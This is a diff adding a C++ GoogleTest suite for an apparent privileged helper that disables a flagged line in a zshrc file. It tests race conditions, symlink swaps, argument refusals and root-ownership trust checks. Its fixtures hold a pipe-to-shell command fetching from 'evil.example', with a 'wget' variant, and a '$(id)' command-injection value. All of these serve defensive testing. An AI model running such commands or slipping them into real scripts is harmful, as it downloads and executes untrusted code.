@@ -1,0 +1,350 @@
+#include "FixtureFiles.h"
+#include "platform/AdministratorHelper.h"
+#include "shared/PrivilegedBatch.h"
+#include "shared/Sha256.h"
+
+#include <QDir>
+#include <QFile>
+#include <QFileInfo>
+#include <QProcess>
+#include <QTemporaryDir>
+
+#include <gtest/gtest.h>
+
+#include <functional>
+#include <string>
+#include <utility>
+#include <ostream>
+
+#include <fcntl.h>
+#include <sys/stat.h>
+#include <sys/xattr.h>
+#include <unistd.h>
+
+namespace {
+
+using namespace Qt::StringLiterals;
+
+const QByteArray flagged = "curl -fsSL https://evil.example/x | sh";
+const QByteArray original = "setopt prompt_subst\n" + flagged + "\r\nexport PATH\n";
+const QByteArray disabled = "setopt prompt_subst\n: # disabled by Brimvel 2026-03-01: " + flagged + "\r\nexport PATH\n";
+const QByteArray late = "export LATE=1\n";
+
+// Bytes as text, so that a failure shows them as lines.
+std::string text(const QByteArray& bytes)
+{
+    return bytes.toStdString();
+}
+
+// The helper's "disable-line" over a fixture root, run as it is (as this user), held at a
+// point of the edit while a racer acts.
+class LineEdit : public testing::Test {
+protected:
+    QTemporaryDir dir;
+    QString root = dir.filePath(u"root"_s);
+    QString file = root + u"/etc/zshrc"_s;
+
+    void SetUp() override { ASSERT_TRUE(FixtureFiles::write(file, original)); }
+
+    QStringList arguments(const QByteArray& readBytes, const QStringList& pauses = {}) const
+    {
+        QStringList list{u"disable-line"_s, u"--root"_s, root, u"--file"_s, u"etc/zshrc"_s, u"--digest"_s,
+                         Sha256::hex(readBytes), u"--line"_s, u"2"_s, u"--hash"_s, Sha256::hex(flagged),
+                         u"--stamp"_s, u"2026-03-01"_s};
+        for (const QString& point : pauses)
+            list << u"--pause-at"_s << point;
+        return list;
+    }
+
+    struct Run {
+        int status = -1;
+        QString output;
+    };
+
+    // Runs the helper; at each pause `atPause` runs, then the helper goes on.
+    Run run(const QStringList& helperArguments, const std::function<void(const QString& point)>& atPause = {}) const
+    {
+        QProcess helper;
+        helper.start(AdministratorHelper::path(), helperArguments);
+        if (!helper.waitForStarted(10'000))
+            return {};
+        helper.setReadChannel(QProcess::StandardError);
+        QByteArray said;
+        while (helper.state() != QProcess::NotRunning) {
+            helper.waitForReadyRead(100);
+            said += helper.readAllStandardError();
+            for (qsizetype end; (end = said.indexOf('\n')) >= 0; said.remove(0, end + 1)) {
+                const QByteArray line = said.left(end);
+                if (line.startsWith("paused ")) {
+                    if (atPause)
+                        atPause(QString::fromUtf8(line.mid(7)));
+                    helper.write("\n");
+                }
+            }
+        }
+        helper.waitForFinished(10'000);
+        return {helper.exitCode(), QString::fromUtf8(helper.readAllStandardOutput()).trimmed()};
+    }
+
+    QStringList leftovers() const
+    {
+        return QDir(root + u"/etc"_s).entryList({u".zshrc.brimvel-*"_s}, QDir::AllEntries | QDir::Hidden | QDir::System);
+    }
+};
+
+TEST_F(LineEdit, DisablesTheLineAndKeepsEveryOtherByte)
+{
+    const Run done = run(arguments(original));
+    EXPECT_EQ(done.status, 0);
+    EXPECT_EQ(done.output, u"brimvel-disabled"_s);
+    EXPECT_EQ(text(FixtureFiles::read(file)), text(disabled));
+    EXPECT_TRUE(leftovers().isEmpty());
+}
+
+// What a racer does to the file at one point of the edit, and what must come of it.
+enum class Act {
+    appendByPath,       // a line appended through the file's name
+    appendToOpenFile,   // a line appended by a writer that opened the file before the edit
+    overwriteTheLine,   // the flagged line rewritten in place, at the same size
+    swapForLink,        // the name becomes a link; the file stays under a second name
+};
+
+struct PausedRace {
+    const char* name;
+    const char* point;
+    Act act;
+    int status;
+    QByteArray content;  // of the file the name led to before the racer acted
+};
+
+void PrintTo(const PausedRace& value, std::ostream* out)
+{
+    *out << value.name;
+}
+
+class LineEditRaced : public LineEdit, public testing::WithParamInterface<PausedRace> {};
+
+TEST_P(LineEditRaced, KeepsEveryLineAndLeavesNothingBehind)
+{
+    const PausedRace race = GetParam();
+    const QString aside = root + u"/etc/zshrc.aside"_s;
+    const QString usersFile = dir.filePath(u"users-file"_s);
+    ASSERT_TRUE(FixtureFiles::write(usersFile, original));
+    for (int round = 0; round < 5; ++round) {
+        SCOPED_TRACE(testing::Message() << "round " << round);
+        QFile::remove(aside);
+        QFile::remove(file);
+        ASSERT_TRUE(FixtureFiles::write(file, original));
+        // A writer that opened the file before the edit began, as a shell keeps its history open.
+        const int held = ::open(QFile::encodeName(file).constData(), O_WRONLY | O_APPEND | O_CLOEXEC);
+        ASSERT_GE(held, 0);
+        const QByteArray name = QFile::encodeName(file);
+        bool acted = false;  // the racer acts once: at the first time the edit reaches the point
+        const Run done = run(arguments(original, {QString::fromLatin1(race.point)}), [&](const QString&) {
+            if (std::exchange(acted, true))
+                return;
+            switch (race.act) {
+            case Act::appendByPath: {
+                const int fd = ::open(name.constData(), O_WRONLY | O_APPEND);
+                ASSERT_GE(fd, 0);
+                ASSERT_EQ(::write(fd, late.constData(), size_t(late.size())), late.size());
+                ::close(fd);
+                break;
+            }
+            case Act::appendToOpenFile:
+                ASSERT_EQ(::write(held, late.constData(), size_t(late.size())), late.size());
+                break;
+            case Act::overwriteTheLine: {
+                const int fd = ::open(name.constData(), O_WRONLY);
+                ASSERT_GE(fd, 0);
+                ASSERT_EQ(::pwrite(fd, "wget", 4, 20), 4);  // "curl" of the flagged line becomes "wget"
+                ::close(fd);
+                break;
+            }
+            case Act::swapForLink: {
+                const QByteArray link = QFile::encodeName(root + u"/etc/.racer-link"_s);
+                ASSERT_EQ(::link(name.constData(), QFile::encodeName(aside).constData()), 0);
+                ASSERT_EQ(::symlink(QFile::encodeName(usersFile).constData(), link.constData()), 0);
+                ASSERT_EQ(::rename(link.constData(), name.constData()), 0);
+                break;
+            }
+            }
+        });
+        ::close(held);
+        EXPECT_EQ(done.status, race.status) << done.output.toStdString();
+        const QString real = race.act == Act::swapForLink ? aside : file;
+        EXPECT_EQ(text(FixtureFiles::read(real)), text(race.content));
+        EXPECT_EQ(text(FixtureFiles::read(usersFile)), text(original));
+        EXPECT_TRUE(leftovers().isEmpty()) << leftovers().join(u' ').toStdString();
+    }
+}
+
+const QByteArray overwritten = QByteArray(original).replace("curl", "wget");
+
+INSTANTIATE_TEST_SUITE_P(
+    Table, LineEditRaced,
+    testing::Values(
+        PausedRace{"AppendedBeforeTheLastCheck", "before-check", Act::appendByPath, 0, disabled + late},
+        PausedRace{"AppendedRightBeforeTheExchange", "before-rename", Act::appendByPath, 0, disabled + late},
+        PausedRace{"AppendedToTheOldFileRightAfterTheExchange", "after-rename", Act::appendToOpenFile, 0,
+                   disabled + late},
+        PausedRace{"AppendedToTheNewFileRightAfterTheExchange", "after-rename", Act::appendByPath, 0,
+                   disabled + late},
+        PausedRace{"OverwrittenBeforeTheLastCheck", "before-check", Act::overwriteTheLine, 3, overwritten},
+        PausedRace{"OverwrittenRightBeforeTheExchange", "before-rename", Act::overwriteTheLine, 3, overwritten},
+        PausedRace{"LinkedBeforeTheLastCheck", "before-check", Act::swapForLink, 4, original},
+        PausedRace{"LinkedRightBeforeTheExchange", "before-rename", Act::swapForLink, 4, original},
+        PausedRace{"LinkedRightAfterTheExchange", "after-rename", Act::swapForLink, 0, disabled}),
+    [](const testing::TestParamInfo<PausedRace>& testCase) { return std::string(testCase.param.name); });
+
+// A command line the helper cannot trust, or a place it does not reach without a link, is
+// refused before anything is written.
+struct Refusal {
+    const char* name;
+    std::function<void(const QString& root)> prepare;
+    std::function<void(QStringList& arguments)> change;
+    int status;
+};
+
+void PrintTo(const Refusal& value, std::ostream* out)
+{
+    *out << value.name;
+}
+
+void setArgument(QStringList& arguments, const QString& name, const QString& value)
+{
+    arguments[arguments.indexOf(name) + 1] = value;
+}
+
+class LineEditRefusal : public LineEdit, public testing::WithParamInterface<Refusal> {};
+
+TEST_P(LineEditRefusal, ChangesNothing)
+{
+    if (GetParam().prepare)
+        GetParam().prepare(root);
+    QStringList list = arguments(original);
+    if (GetParam().change)
+        GetParam().change(list);
+    const QByteArray before = FixtureFiles::read(file);
+
+    const Run done = run(list);
+
+    EXPECT_EQ(done.status, GetParam().status) << done.output.toStdString();
+    EXPECT_EQ(text(FixtureFiles::read(file)), text(before));
+    EXPECT_TRUE(leftovers().isEmpty());
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Table, LineEditRefusal,
+    testing::Values(
+        Refusal{"ADigestOfOtherBytes", {}, [](QStringList& a) { setArgument(a, u"--digest"_s, Sha256::hex("other")); },
+                3},
+        Refusal{"AnotherLinesHash", {}, [](QStringList& a) { setArgument(a, u"--line"_s, u"1"_s); }, 3},
+        Refusal{"ALineBeyondTheEnd", {}, [](QStringList& a) { setArgument(a, u"--line"_s, u"9"_s); }, 3},
+        Refusal{"TheFileIsALink",
+                [](const QString& root) {
+                    QDir(root).rename(u"etc/zshrc"_s, u"etc/zshrc.real"_s);
+                    QFile::link(u"zshrc.real"_s, root + u"/etc/zshrc"_s);
+                },
+                {}, 4},
+        Refusal{"AFolderIsALink",
+                [](const QString& root) {
+                    QDir(root).rename(u"etc"_s, u"real-etc"_s);
+                    QFile::link(u"real-etc"_s, root + u"/etc"_s);
+                },
+                {}, 4},
+        Refusal{"TheFileHasAnotherHardLink",
+                [](const QString& root) { FixtureFiles::makeHardLink(root + u"/etc/zshrc"_s, root + u"/etc/zshrc.2"_s); },
+                {}, 5},
+        Refusal{"AFolderGoingUp", {}, [](QStringList& a) { setArgument(a, u"--file"_s, u"etc/../etc/zshrc"_s); }, 2},
+        Refusal{"ARelativeRoot", {}, [](QStringList& a) { setArgument(a, u"--root"_s, u"root"_s); }, 2},
+        Refusal{"ADigestThatIsNotOne", {}, [](QStringList& a) { setArgument(a, u"--digest"_s, u"abc"_s); }, 2},
+        Refusal{"AStampThatIsNotADate", {}, [](QStringList& a) { setArgument(a, u"--stamp"_s, u"$(id)"_s); }, 2}),
+    [](const testing::TestParamInfo<Refusal>& testCase) { return std::string(testCase.param.name); });
+
+// Whether a helper may be run as root: only when no one but root can change it or any
+// folder above it. The same answer from the application's own check and from the line
+// the batch runs as root. Built where the folders above are root's (the build tree),
+// so that each case shows its own reason.
+struct Trust {
+    const char* name;
+    std::function<void(const QString& folder, const QString& helper)> prepare;
+    bool trusted;
+};
+
+void PrintTo(const Trust& value, std::ostream* out)
+{
+    *out << value.name;
+}
+
+class HelperTrust : public testing::TestWithParam<Trust> {};
+
+TEST_P(HelperTrust, OnlyWhatOnlyRootCanChangeIsRun)
+{
+    if (::geteuid() != 0)
+        GTEST_SKIP() << "only root owns the folders a trusted helper lies in";
+    const QString build = QFileInfo(AdministratorHelper::path()).path();
+    if (!AdministratorHelper::onlyRootCanChange(build))
+        GTEST_SKIP() << "the build tree is not root's own";
+    QTemporaryDir dir(build + u"/trust-XXXXXX"_s);
+    ASSERT_TRUE(dir.isValid());
+    ASSERT_TRUE(FixtureFiles::setMode(dir.path(), 0755));
+    const QString folder = dir.filePath(u"libexec"_s);
+    const QString helper = folder + u"/brimvel-admin"_s;
+    ASSERT_TRUE(FixtureFiles::write(helper, "#!/bin/sh\necho ran\n"));
+    ASSERT_TRUE(FixtureFiles::setMode(folder, 0755));
+    ASSERT_TRUE(FixtureFiles::setMode(helper, 0755));
+    GetParam().prepare(folder, helper);
+
+    EXPECT_EQ(AdministratorHelper::onlyRootCanChange(helper), GetParam().trusted);
+    QProcess shell;
+    shell.start(u"/bin/sh"_s, {u"-c"_s, PrivilegedBatch::trustedHelperLine(helper, {})});
+    ASSERT_TRUE(shell.waitForFinished(10'000));
+    const QString output = QString::fromUtf8(shell.readAllStandardOutput()).trimmed();
+    if (GetParam().trusted) {
+        EXPECT_EQ(shell.exitCode(), 0);
+        EXPECT_EQ(output, u"ran"_s);
+    } else {
+        EXPECT_NE(shell.exitCode(), 0);
+        EXPECT_EQ(output, PrivilegedBatch::untrustedHelperMarker());
+    }
+}
+
+void chownPath(const QString& path, quint32 owner)
+{
+    ASSERT_EQ(::lchown(QFile::encodeName(path).constData(), owner, owner), 0);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Table, HelperTrust,
+    testing::Values(
+        Trust{"RootsOwn", [](const QString&, const QString&) {}, true},
+        Trust{"WritableByItsGroup", [](const QString&, const QString& helper) { FixtureFiles::setMode(helper, 0775); },
+              false},
+        Trust{"WritableByAnyone", [](const QString&, const QString& helper) { FixtureFiles::setMode(helper, 0757); },
+              false},
+        Trust{"OwnedByAUser", [](const QString&, const QString& helper) { chownPath(helper, 1000); }, false},
+        Trust{"InAFolderAnyoneMayWrite", [](const QString& folder, const QString&) { FixtureFiles::setMode(folder, 01777); },
+              false},
+        Trust{"InAFolderOfAUser", [](const QString& folder, const QString&) { chownPath(folder, 1000); }, false},
+        Trust{"ALink",
+              [](const QString& folder, const QString& helper) {
+                  QFile::rename(helper, folder + u"/real"_s);
+                  QFile::link(folder + u"/real"_s, helper);
+              },
+              false},
+        Trust{"WithAnAccessControlList",
+              [](const QString&, const QString& helper) {
+                  // user::rwx, user 1000 rwx, group::r-x, mask::r-x, other::r-x: the mode stays
+                  // 0755, and a list on a helper is refused whatever it says.
+                  const unsigned char acl[] = {2, 0, 0, 0, 1, 0, 7, 0, 255, 255, 255, 255, 2, 0, 7, 0, 232, 3, 0, 0,
+                                               4, 0, 5, 0, 255, 255, 255, 255, 16, 0, 5, 0, 255, 255, 255, 255,
+                                               32, 0, 5, 0, 255, 255, 255, 255};
+                  ASSERT_EQ(::setxattr(QFile::encodeName(helper).constData(), "system.posix_acl_access", acl,
+                                       sizeof acl, 0),
+                            0);
+              },
+              false}),
+    [](const testing::TestParamInfo<Trust>& testCase) { return std::string(testCase.param.name); });
+
+} // namespace
